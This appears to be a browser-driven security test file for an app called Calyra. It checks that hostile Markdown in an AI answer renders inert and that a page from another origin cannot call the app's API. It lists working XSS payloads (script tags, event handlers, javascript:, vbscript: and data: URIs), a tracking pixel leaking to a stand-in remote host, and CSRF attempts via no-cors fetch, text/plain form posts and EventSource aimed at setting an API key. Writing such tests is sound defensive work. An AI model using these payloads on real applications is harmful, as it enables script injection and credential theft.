// Hostile input through the real page: an answer built to run script, load remote content or
// break the layout is drawn as text and inert elements, runs nothing and loads nothing; and a
// page of another origin in the same browser (holding the app's cookie) cannot drive calyra-dev.
import assert from "node:assert/strict";
import { createServer } from "node:http";
import { after, before, describe, it } from "node:test";
import { launchCalyra } from "./support/harness.mjs";

// An address off the machine (TEST-NET-2): any request to it would be caught by the harness.
const REMOTE = "http://198.51.100.7";
const STEAL = "window.calyra.call('SetAPIKey','claude','stolen-by-answer')";

const PAYLOAD = [
  "# Report\n\n",
  "<script>window.__owned = 'script'</script>\n\n",
  `<img src="${REMOTE}/x.png" onerror="window.__owned='img'">\n\n`,
  `Inline <svg onload="window.__owned='svg'"></svg> and <b onmouseover="window.__owned='b'">bold</b>.\n\n`,
  `<iframe src="${REMOTE}/frame"></iframe>\n<link rel="stylesheet" href="${REMOTE}/s.css">\n<style>body{background:url(${REMOTE}/bg.png)}</style>\n\n`,
  `<form action="${REMOTE}/post"><button formaction="javascript:${STEAL}">go</button></form>\n\n`,
  `[plain js](javascript:${STEAL}) [mixed case](JaVaScRiPt:window.__owned='case') `,
  "[vbscript](vbscript:msgbox) [data html](data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19vd25lZD0xPC9zY3JpcHQ+)\n\n",
  `<javascript:window.__owned='autolink'> and [ref][r]\n\n[r]: javascript:window.__owned='ref'\n\n`,
  `![tracker](${REMOTE}/pixel.png?leak=secret) ![inline](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+)\n\n`,
  `[safe](https://example.com/docs)\n\n`,
  `${"W".repeat(20_000)}\n\n`,
  "```js\n" + Array.from({ length: 300 }, (_, i) => `const line${i} = "${"x".repeat(80)}"; // </code></pre><script>window.__owned='code'</script>`).join("\n") + "\n```\n",
];

describe("a hostile answer", { timeout: 240_000 }, () => {
  let s;
  before(async () => {
    s = await launchCalyra();
    await s.call("SetAPIKey", "opencode-go", "hostile-test-key");
    await s.reopen();
    await s.page.getByRole("img", { name: "Connected" }).waitFor();
    await s.page.getByRole("button", { name: "New Project" }).click();
  });
  after(async () => s?.close());

  it("is drawn as text and inert elements: nothing runs, nothing loads, the page holds its width", async () => {
    const { page } = s;
    await s.fake.script({ pieces: PAYLOAD });
    const composer = page.getByRole("textbox", { name: "Message" });
    await composer.fill("Write me a report");
    await composer.press("Enter");
    const answer = page.locator('[data-slot="message-bubble"][data-role="assistant"]').last();
    // Drawn as Markdown once the renderer's chunk is in (until then the answer shows as plain text).
    await answer.getByRole("heading", { name: "Report" }).waitFor({ timeout: 60_000 });
    await page.waitForFunction(() => !document.querySelector('textarea[aria-label="Message"]').disabled, null, { timeout: 60_000 });
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));

    // Raw HTML is text: none of its elements exists, no attribute is an event handler.
    assert.equal(await answer.locator("script, img, iframe, svg:not(.lucide), form, button:not([data-slot=\"copy-button\"]), style, link, object, embed").count(), 0);
    assert.deepEqual(
      await answer.evaluate((root) =>
        [...root.querySelectorAll("*")].flatMap((el) => [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${el.tagName} ${a.name}`)),
      ),
      [],
    );
    const text = await answer.innerText();
    for (const shown of ["<script>window.__owned = 'script'</script>", `<iframe src="${REMOTE}/frame"></iframe>`, "</code></pre><script>"])
      assert.ok(text.includes(shown), `shown as text: ${shown}`);

    // Links keep only safe schemes; images are links that never load.
    const links = await answer.locator("a").evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute("href")]));
    for (const [label, href] of links) assert.match(href, /^(|https?:\/\/.*)$/, `link ${label} → ${href}`);
    assert.deepEqual(
      links.filter(([, href]) => href !== ""),
      [
        ["tracker", `${REMOTE}/pixel.png?leak=secret`],
        ["safe", "https://example.com/docs"],
      ],
    );

    // Nothing ran: no global set, no key stored, the title untouched.
    assert.equal(await page.evaluate(() => window.__owned), undefined);
    assert.equal(await s.call("HasAPIKey", "claude"), false);
    assert.equal(await page.title(), "Calyra");

    // The 20,000-character line and the 300-line block stay inside the window.
    assert.equal(await page.evaluate(() => document.documentElement.scrollWidth <= window.innerWidth), true);
    const stored = await s.storedAfterTurn((await s.call("ListProjects"))[0].id);
    assert.equal(stored.at(-1).content, PAYLOAD.join(""));

    // No request left the app's origin, no console error (a refused load would log one).
    s.assertClean();
  });
});

describe("a page of another origin", () => {
  let s;
  let evil;
  let evilOrigin;
  before(async () => {
    s = await launchCalyra();
    // The attacking page: served from another loopback port, told the address and even the token.
    evil = createServer((req, res) => {
      res.setHeader("Content-Type", "text/html");
      res.end("<!doctype html><title>elsewhere</title><p>elsewhere</p>");
    });
    await new Promise((resolve) => evil.listen(0, "127.0.0.1", resolve));
    evilOrigin = `http://127.0.0.1:${evil.address().port}`;
  });
  after(async () => {
    await s?.close();
    await new Promise((resolve) => evil?.close(resolve));
  });

  it("cannot call operations or read the event stream, with or without the token", async () => {
    const target = s.app.origin;
    const token = s.app.token;
    const page = await s.context.newPage();
    const seen = [];
    page.on("response", (r) => r.url().startsWith(target) && seen.push([r.request().method(), new URL(r.url()).pathname, r.status()]));
    await page.goto(`${evilOrigin}/`);

    const outcome = await page.evaluate(
      async ({ target, token }) => {
        const results = [];
        const call = (channel, id) =>
          JSON.stringify({ channel, id, name: "SetAPIKey", args: ["claude", "stolen-by-another-origin"] });
        const channels = ["1", "2", "3", "4"];
        for (const query of ["", `?token=${token}`]) {
          for (const channel of channels) {
            // A simple request: no preflight, the cookie goes along (same site), the answer unread.
            await fetch(`${target}/__call${query}`, { method: "POST", mode: "no-cors", credentials: "include", body: call(channel, 1) }).catch(() => {});
            // A readable one: needs CORS, which the host never grants.
            results.push(
              await fetch(`${target}/__call${query}`, {
                method: "POST",
                credentials: "include",
                headers: { "Content-Type": "application/json", "X-Calyra-Token": token },
                body: call(channel, 2),
              }).then((r) => `read ${r.status}`, () => "refused"),
            );
          }
          // A form post, the oldest way across origins: text/plain makes the body a JSON call.
          for (const channel of channels) {
            const frame = document.createElement("iframe");
            frame.name = `sink-${channel}-${query.length}`;
            document.body.append(frame);
            const loaded = new Promise((resolve) => frame.addEventListener("load", resolve, { once: true }));
            const form = document.createElement("form");
            form.method = "POST";
            form.enctype = "text/plain";
            form.target = frame.name;
            form.action = `${target}/__call${query}`;
            const input = document.createElement("input");
            const body = call(channel, 3);
            input.name = body.slice(0, -3);
            input.value = body.slice(-2);
            form.append(input);
            document.body.append(form);
            form.submit();
            await Promise.race([loaded, new Promise((r) => setTimeout(r, 3000))]);
          }
          // The event stream: what a page would read results and the channel from.
          results.push(
            await new Promise((resolve) => {
              const events = new EventSource(`${target}/__events${query}`, { withCredentials: true });
              events.onmessage = (e) => (events.close(), resolve(`message ${e.data}`));
              events.onerror = () => (events.close(), resolve("refused"));
              setTimeout(() => (events.close(), resolve("silent")), 5000);
            }),
          );
          results.push(await fetch(`${target}/${query}`, { credentials: "include" }).then((r) => `read ${r.status}`, () => "refused"));
        }
        return results;
      },
      { target, token },
    );

    assert.deepEqual(outcome, Array(12).fill("refused"));
    // Every request that reached calyra-dev from there was turned away.
    assert.ok(seen.length >= 16, `requests seen: ${JSON.stringify(seen)}`);
    assert.deepEqual(seen.filter(([, , status]) => status !== 403), []);
    assert.equal(await s.call("HasAPIKey", "claude"), false);
    await page.close();

    // The attacking page's own loads are the only requests off the app's origin.
    const own = (p) => p.startsWith(`browser request off the app's origin: ${evilOrigin}/`);
    s.problems.splice(0, s.problems.length, ...s.problems.filter((p) => !own(p)));
    s.assertClean();
  });
});
